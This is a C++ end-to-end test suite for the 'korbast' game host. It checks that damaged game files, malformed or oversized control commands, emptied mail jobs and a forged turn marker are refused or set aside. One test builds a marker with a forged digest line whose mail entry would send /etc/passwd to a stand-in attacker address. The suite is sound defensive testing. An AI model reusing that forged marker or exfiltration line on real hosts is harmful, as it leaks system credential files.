// The korbast program given what an attacker, a failing disk or an
// operator's slip leaves it: damaged game files and turn backups, and hostile
// "korbast ctl" commands. The host runs as its own process and is reached
// only through the real korbast ctl program and its control socket.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <spawn.h>
#include <sys/wait.h>
#include <unistd.h>

#include <chrono>
#include <csignal>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <map>
#include <random>
#include <string>
#include <vector>

#include "e2e/support/KorbastProcess.h"
#include "server/host/ControlSocket.h"
#include "server/manager/tests/ManagerTestSupport.h"
#include "testsupport/Wait.h"

extern char** environ;

namespace fs = std::filesystem;
using namespace std::chrono_literals;

namespace {

std::string ReadAll(const fs::path& path) {
    std::ifstream in(path, std::ios::binary);
    return std::string(std::istreambuf_iterator<char>(in), {});
}

void WriteFile(const fs::path& path, const std::string& text) { std::ofstream(path, std::ios::binary) << text; }

bool Has(const std::string& text, const std::string& part) { return text.find(part) != std::string::npos; }

// A new-game request, as the organiser would mail it.
std::string Request(const std::string& game, int races = 3) {
    std::string text = "#newgame\r\n" + game + "\r\n" + std::to_string(races) + "\r\n150\r\n24\r\n\r\n-\r\n";
    for (int i = 1; i <= races; ++i)
        text += std::to_string(i) + "\r\nplayer" + std::to_string(i) + "\r\nsecret" + std::to_string(i) + "\r\np" +
                std::to_string(i) + "@players.test\r\nKOI8\r\n\r\n-\r\n";
    return text;
}

// The same game as a charter party: a game master's address and password follow the name.
std::string CharterRequest(const std::string& game) {
    std::string text = Request(game);
    const std::string head = "#newgame\r\n" + game + "\r\n";
    return "#charter-party\r\n" + game + "\r\ngm@players.test\r\ngmsecret\r\n" + text.substr(head.size());
}

// The ways a file is found damaged: cut, emptied, one bit flipped, overwritten with noise.
enum class Damage { Cut, Emptied, BitFlipped, Noise };
struct DamageCase {
    const char* game;
    Damage damage;
};
const DamageCase kDamages[] = {
    {"cut", Damage::Cut}, {"emptied", Damage::Emptied}, {"flipped", Damage::BitFlipped}, {"noise", Damage::Noise}};

void DamageFile(const fs::path& file, Damage damage) {
    std::string bytes = ReadAll(file);
    switch (damage) {
        case Damage::Cut:
            bytes.resize(bytes.size() / 2);
            break;
        case Damage::Emptied:
            bytes.clear();
            break;
        case Damage::BitFlipped:
            bytes[0] = static_cast<char>(bytes[0] ^ 1);  // the file's mark
            break;
        case Damage::Noise: {
            std::mt19937 random(7);
            for (char& c : bytes) c = static_cast<char>(random());
            break;
        }
    }
    WriteFile(file, bytes);
}

// Every file of a folder (recursively) with its bytes.
std::map<std::string, std::string> Snapshot(const fs::path& folder) {
    std::map<std::string, std::string> files;
    for (const auto& e : fs::recursive_directory_iterator(folder))
        if (e.is_regular_file()) files[fs::relative(e.path(), folder).string()] = ReadAll(e.path());
    return files;
}

using korbastprocess::Host;
using korbastprocess::RunKorbast;
using korbastprocess::SRun;

class HostAttack : public ::testing::Test {
protected:
    void SetUp() override {
        m_folder = m_tmp.Str();
        m_root = m_folder / "root";
        m_ini = m_folder / "korbast.ini";
        // No listener, locator or chat; mail goes to a port where nothing listens, so it waits in the queue.
        WriteFile(m_ini, "[Settings]\nRoot=" + m_root.string() +
                             "\nListen=0\nLocator=0\nChat=0\nMakeOnHold=1\nSMTPServer=127.0.0.1\nSMTPPort=1"
                             "\nSMTPFrom=korbast@loop.test\n");
        fs::permissions(m_ini, fs::perms::owner_read | fs::perms::owner_write);
    }

    SRun Ctl(std::vector<std::string> args) {
        args.insert(args.begin(), {"ctl", "--config", m_ini.string()});
        return RunKorbast(m_folder, args);
    }
    // Starts the host (again) and waits until it takes commands.
    void StartHost() {
        m_host = std::make_unique<Host>(m_ini, m_folder / "host.out");
        ASSERT_TRUE(m_host->Start());
        ASSERT_TRUE(PollUntil([&] { return Ctl({"games"}).exit == 0; }, 30s)) << ReadAll(m_folder / "host.out");
    }
    void StopHost() { m_host.reset(); }
    void CreateGame(const std::string& name, const std::string& request) {
        const fs::path file = m_folder / (name + ".request");
        WriteFile(file, request);
        const SRun run = Ctl({"create", file.string()});
        ASSERT_EQ(run.exit, 0) << run.err << Log();
    }
    std::string Log() const { return ReadAll(m_root / "korbast.log"); }
    fs::path Data(const std::string& game) const { return m_root / game / "data"; }

    managertest::TempFolder m_tmp;
    fs::path m_folder, m_root, m_ini;
    std::unique_ptr<Host> m_host;
};

TEST_F(HostAttack, ARollbackOverADamagedBackupIsRefusedAndLeavesTheGameAsItWas) {
    StartHost();
    for (const DamageCase& c : kDamages) {
        SCOPED_TRACE(c.game);
        CreateGame(c.game, Request(c.game));
        ASSERT_EQ(Ctl({"turn", c.game}).exit, 0) << Log();
        ASSERT_EQ(Ctl({"turn", c.game}).exit, 0) << Log();
        DamageFile(Data(c.game) / "gamedat.1", c.damage);
        const auto before = Snapshot(Data(c.game));
        const SRun run = Ctl({"rollback", c.game});
        EXPECT_EQ(run.exit, 1);
        EXPECT_TRUE(Has(run.err, "could not be rolled back")) << run.err;
        EXPECT_TRUE(Has(Log(), "gamedat.1\" cannot be loaded")) << Log();
        EXPECT_TRUE(
            Has(Log(), "Rollback \"" + std::string(c.game) + "\" error: the restored database cannot be loaded"));
        // Not a file of the game was touched: game.dtb is still the current turn, and no copy of it was made.
        EXPECT_TRUE(Snapshot(Data(c.game)) == before) << "a refused roll-back changed the game's files";
        EXPECT_TRUE(Has(Ctl({"games"}).out, std::string(c.game) + "?size=150&turn=2&"));
    }
    // After a restart every game loads at its turn and plays on.
    StopHost();
    StartHost();
    const std::string games = Ctl({"games"}).out;
    for (const DamageCase& c : kDamages) {
        EXPECT_TRUE(Has(games, std::string(c.game) + "?size=150&turn=2&")) << games;
        EXPECT_EQ(Ctl({"info", c.game}).exit, 0) << c.game;
    }
    EXPECT_FALSE(Has(games, "damaged")) << games;
    const SRun turn = Ctl({"turn", "cut"});
    EXPECT_EQ(turn.exit, 0) << turn.err;
    EXPECT_TRUE(Has(turn.out, "turn 3")) << turn.out;
}

TEST_F(HostAttack, ADamagedGameFileIsNamedListedAndLoggedAndAGoodFileIsTakenAgain) {
    StartHost();
    CreateGame("sound", Request("sound"));
    for (const DamageCase& c : kDamages) CreateGame(c.game, Request(c.game));
    StopHost();
    std::map<std::string, std::string> good;
    for (const DamageCase& c : kDamages) {
        good[c.game] = ReadAll(Data(c.game) / "game.dtb");
        DamageFile(Data(c.game) / "game.dtb", c.damage);
    }
    StartHost();
    const std::string games = Ctl({"games"}).out;
    EXPECT_TRUE(Has(games, "sound?size=150&turn=0&")) << games;
    const std::string log = Log();
    for (const DamageCase& c : kDamages) {
        SCOPED_TRACE(c.game);
        const std::string file = (Data(c.game) / "game.dtb").string();
        EXPECT_TRUE(Has(games, std::string(c.game) + "?status=damaged\n  its file \"" + file + "\" is damaged"))
            << games;
        const SRun info = Ctl({"info", c.game});
        EXPECT_EQ(info.exit, 1);
        EXPECT_TRUE(Has(info.err, "its file \"" + file + "\" is damaged")) << info.err;
        EXPECT_TRUE(Has(log, "The game's database \"" + file + "\" is damaged")) << log;
    }
    // The older file is never named, nor taken, in its place.
    EXPECT_FALSE(Has(log, "game.dat\"")) << log;
    // The operator puts a good file back: the game is taken at the next command.
    WriteFile(Data("noise") / "game.dtb", good["noise"]);
    EXPECT_EQ(Ctl({"info", "noise"}).exit, 0);
    EXPECT_TRUE(Has(Ctl({"games"}).out, "noise?size=150&turn=0&"));
}

TEST_F(HostAttack, HostileCommandsAreRefusedWithTheirReasonAndEchoedOnlyInPart) {
    StartHost();
    CreateGame("alpha", Request("alpha"));
    CreateGame("charter", CharterRequest("charter"));
    WriteFile(m_folder / "duplicate.request", Request("alpha"));
    std::string binary(4096, '\0');
    std::mt19937 random(11);
    for (char& c : binary) c = static_cast<char>(random());
    WriteFile(m_folder / "binary.request", binary);
    WriteFile(m_folder / "message.txt", "The rules change on Monday.\n");
    const std::string message = (m_folder / "message.txt").string();
    const std::string longWord(100000, 'x');
    const struct {
        std::vector<std::string> args;
        const char* says;
        const char* logged;
    } refusals[] = {
        {{"hold", "alpha", "01/01/99999", "10:00"}, "is not month/day/year hour:minute", nullptr},
        {{"hold", "alpha", "+1/01/2030", "10:00"}, "is not month/day/year hour:minute", nullptr},
        {{"hold", "alpha", "1/1/2030", "10:00", "junk"}, "is not month/day/year hour:minute", nullptr},
        {{"hold", "alpha", "12/31/2099", "24:00"}, "is no date and time", nullptr},
        {{"create", (m_folder / "duplicate.request").string()},
         "a game named \"alpha\" exists already",
         "a game named \"alpha\" exists already"},
        {{"create", (m_folder / "binary.request").string()},
         "its first line is none of #newgame",
         "its first line is none of #newgame"},
        {{"message", "alpha", "*", message, "charter"}, "is no charter game", nullptr},
        {{"message", "alpha", "*", message, "english"}, "is no english game", nullptr},
        {{"message", "charter", "*", message, "regular"}, "is no regular game", nullptr},
        {{"message", "alpha", "*", message, "bogus"}, "is no message type", nullptr},
        {{longWord}, "unknown command \"xxxx", nullptr},
        {{"turn", longWord}, "there is no game \"xxxx", nullptr},
    };
    const std::string alpha = ReadAll(Data("alpha") / "game.dtb");
    for (const auto& c : refusals) {
        std::string line;
        for (const std::string& a : c.args) line += a.substr(0, 40) + " ";
        SCOPED_TRACE(line);
        const SRun run = Ctl(c.args);
        EXPECT_EQ(run.exit, 1);
        EXPECT_TRUE(Has(run.err, c.says)) << run.err.substr(0, 2000);
        // What is echoed of the operator's words is a short part.
        EXPECT_LT(run.err.size(), 3000u);
        EXPECT_FALSE(Has(run.err, std::string(200, 'x')));
        if (c.logged) EXPECT_TRUE(Has(Log(), c.logged)) << Log();
    }
    EXPECT_TRUE(ReadAll(Data("alpha") / "game.dtb") == alpha) << "a refused command changed the game";
    // Each message type goes to a game of that type.
    EXPECT_EQ(Ctl({"message", "alpha", "*", message, "regular"}).exit, 0);
    EXPECT_EQ(Ctl({"message", "charter", "*", message, "charter"}).exit, 0);
    EXPECT_EQ(Ctl({"message", "charter", "*", message, "any"}).exit, 0);
    // The longest command the socket takes, sent without the program: its answer stays short.
    KORBAST_HOST::SControlAnswer answer;
    const std::string huge(KORBAST_HOST::ControlSocket::kMaxRequest - 4096, 'y');
    ASSERT_EQ(
        KORBAST_HOST::ControlSocket::Send(KORBAST_HOST::ControlSocket::PathForRoot(m_root.string()), {huge}, answer),
        1);
    EXPECT_TRUE(Has(answer.text, "unknown command \"yyyy")) << answer.text.substr(0, 200);
    EXPECT_LT(answer.text.size(), 3000u);
    EXPECT_LT(ReadAll(m_root / "korbast.log").size(), 1000000u);
}

// The digest line that closes each part of a turn marker, as a forger who
// knows the form would write it.
std::string MarkerCheck(const std::string& before) {
    uint64_t hash = 1469598103934665603ull;
    for (const unsigned char c : before) hash = (hash ^ c) * 1099511628211ull;
    char hex[24];
    std::snprintf(hex, sizeof hex, "%016llx", static_cast<unsigned long long>(hash));
    return std::string("check\t") + hex + "\n";
}

// Every queued job's text.
std::string QueuedJobs(const fs::path& queue) {
    std::string all;
    for (const auto& e : fs::directory_iterator(queue))
        if (e.path().extension() == ".job") all += ReadAll(e.path());
    return all;
}

TEST_F(HostAttack, ACraftedTurnMarkerSendsNothingAndIsSetAside) {
    StartHost();
    CreateGame("alpha", Request("alpha"));
    ASSERT_EQ(Ctl({"turn", "alpha"}).exit, 0) << Log();
    StopHost();
    const fs::path queue = m_root / "MailQueue";
    const std::string before = QueuedJobs(queue);
    // As if the turn had stopped before its mail: one line mails the password file outside.
    const std::string text = "turn\t0\ntoken\t0123456789abcdef\nmail\tReport\t/etc/passwd\toutside@evil.test\tKOI8\t\n";
    WriteFile(Data("alpha") / "turn.unfinished", text + MarkerCheck(text));
    StartHost();
    const std::string after = QueuedJobs(queue);
    EXPECT_FALSE(Has(after, "evil.test")) << after;
    EXPECT_EQ(after.size(), before.size()) << "mail was queued from the marker";
    EXPECT_TRUE(Has(Log(), "of an unfinished turn is refused (it names the file \"/etc/passwd\"")) << Log();
    EXPECT_FALSE(fs::exists(Data("alpha") / "turn.unfinished"));
    EXPECT_TRUE(fs::exists(Data("alpha") / "turn.unfinished.refused"));
    EXPECT_TRUE(Has(Ctl({"games"}).out, "alpha?size=150&turn=1&"));
}

TEST_F(HostAttack, EmptiedMailJobsAreSetAsideOnceEachWithTheirReason) {
    StartHost();
    CreateGame("alpha", Request("alpha"));
    ASSERT_EQ(Ctl({"turn", "alpha"}).exit, 0) << Log();
    StopHost();
    // The mail server is away: the game's letters and reports wait in the queue. Every job file is emptied.
    const fs::path queue = m_root / "MailQueue";
    std::vector<std::string> jobs;
    for (const auto& e : fs::directory_iterator(queue))
        if (e.path().extension() == ".job") {
            jobs.push_back(e.path().filename().string());
            std::ofstream(e.path(), std::ios::trunc);
        }
    ASSERT_GE(jobs.size(), 6u);
    StartHost();
    ASSERT_TRUE(PollUntil([&] { return Has(Log(), "The mail job \"" + jobs.back() + "\" is damaged"); }, 30s)) << Log();
    StopHost();  // more passes: nothing is said twice
    StartHost();
    const std::string log = Log();
    for (const std::string& job : jobs) {
        SCOPED_TRACE(job);
        const std::string line = "The mail job \"" + job + "\" is damaged (it names no data file): it was set aside";
        const size_t at = log.find(line);
        EXPECT_NE(at, std::string::npos) << log;
        EXPECT_EQ(log.find(line, at + 1), std::string::npos);
        EXPECT_FALSE(fs::exists(queue / job));
        EXPECT_TRUE(fs::exists(queue / "damaged" / job));
    }
}

}  // namespace
